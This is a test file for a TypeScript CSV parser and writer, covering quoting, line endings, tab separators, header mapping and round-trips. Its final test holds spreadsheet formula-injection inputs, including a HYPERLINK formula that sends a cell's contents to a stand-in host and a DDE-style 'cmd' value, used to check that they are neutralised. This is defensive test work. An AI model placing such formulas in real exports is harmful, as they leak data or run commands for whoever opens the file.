import { expect, test } from 'vitest';
import { parseCsv, readCsvRecords, writeCsv } from './csv.ts';

test.each([
  ['commas, line ends and quotes inside quotes', '"a,b","c\r\nd","e ""f"""', [['a,b', 'c\r\nd', 'e "f"']]],
  ['a quote in the middle of a field', 'a"b,c"d', [['ab,cd']]],
  [
    'inch marks in two lines',
    'A,12" wide,1\nB,9" wide,2',
    [
      ['A', '12" wide', '1'],
      ['B', '9" wide', '2'],
    ],
  ],
  ['a quote that is never closed', '"a",b" 12\nc', [['a', 'b" 12'], ['c']]],
  ['every kind of line end, and blank rows', 'a\r\nb\rc\n\n , \nd', [['a'], ['b'], ['c'], ['d']]],
  [
    'spaces and a byte-order mark',
    '\uFEFFcode , qty\n 1 ,',
    [
      ['code', 'qty'],
      ['1', ''],
    ],
  ],
  ['nothing', '', []],
])('reads %s', (_, text, expected) => {
  expect(parseCsv(text)).toEqual(expected);
});

test('quotes that count only at the start of a field leave inches alone', () => {
  const text =
    '\uFEFF"name", "city"\nRao 12" Boards,Pune\n"Shah, ""Sons"" & Co",""\n"4, Station Road\nNear ""Gate""",Surat';
  expect(parseCsv(text, { quotesAtStart: true })).toEqual([
    ['name', 'city'],
    ['Rao 12" Boards', 'Pune'],
    ['Shah, "Sons" & Co', ''],
    ['4, Station Road\nNear "Gate"', 'Surat'],
  ]);
});

test('a quote that closes in no field of its own swallows nothing', () => {
  const text = 'name,phone\n"Rao Boards,98\n"Shah, Sons",97\n"12"" x 9" box,96\n"Mehta" & Co,95\n12"" box,94';
  expect(parseCsv(text, { quotesAtStart: true }).slice(1)).toEqual([
    ['"Rao Boards', '98'],
    ['Shah, Sons', '97'],
    ['"12" x 9" box', '96'],
    ['"Mehta" & Co', '95'],
    ['12" box', '94'],
  ]);
});

test.each([
  [
    'separate where the first row has one',
    '\n"Product\nCode"\t1,000\t\nA\t₹1,200\t"9"" x 12"""\n',
    [
      ['Product\nCode', '1,000', ''],
      ['A', '₹1,200', '9" x 12"'],
    ],
  ],
  [
    'further down are blanks',
    'name,city\nRao\t,Pune',
    [
      ['name', 'city'],
      ['Rao', 'Pune'],
    ],
  ],
])('tabs %s', (_, text, expected) => {
  expect(parseCsv(text)).toEqual(expected);
  expect(parseCsv(text, { quotesAtStart: true })).toEqual(expected);
});

test('records keep the headings of their file, and every field its place', () => {
  const file =
    '\uFEFFbusinessName, Phone ,city\r\n"Shah, ""Sons"" & Co",9876543210\r\nRao 12" Boards,98,Pune,extra\r\n';
  expect(readCsvRecords(file)).toEqual([
    { businessName: 'Shah, "Sons" & Co', Phone: '9876543210', city: '' },
    { businessName: 'Rao 12" Boards', Phone: '98', city: 'Pune' },
  ]);
  expect(readCsvRecords('phone,city,phone\n1,Pune,2')).toEqual([{ phone: '2', city: 'Pune' }]);
  expect(readCsvRecords('businessName,phone\n\n')).toEqual([]);
});

test('what is written reads the same', () => {
  const rows = [
    ['Name', 'Note'],
    ['Rao, Vikram', '12" box\nurgent'],
    ['a=b', ''],
  ];
  expect(parseCsv(writeCsv(rows))).toEqual(rows);
  expect(writeCsv([['a"b', 5, null]], '\r\n')).toBe('"a""b","5",""');
});

test.each([
  ['=HYPERLINK("http://x.example/"&B2,"Open offer")', true],
  ['+SUM(A1)', true],
  ['-2+cmd|x', true],
  ['@SUM(A1)', true],
  ['\t=1', true],
  ['\r=1', true],
  ['+91 98200-11111', false],
  ['-12.50', false],
  ['-', false],
  [-5, false],
  ['Rao = Sons', false],
])('%j is no formula in a spreadsheet', (value, isMarked) => {
  expect(writeCsv([[value]])).toBe(`"${isMarked ? "'" : ''}${String(value).replaceAll('"', '""')}"`);
});
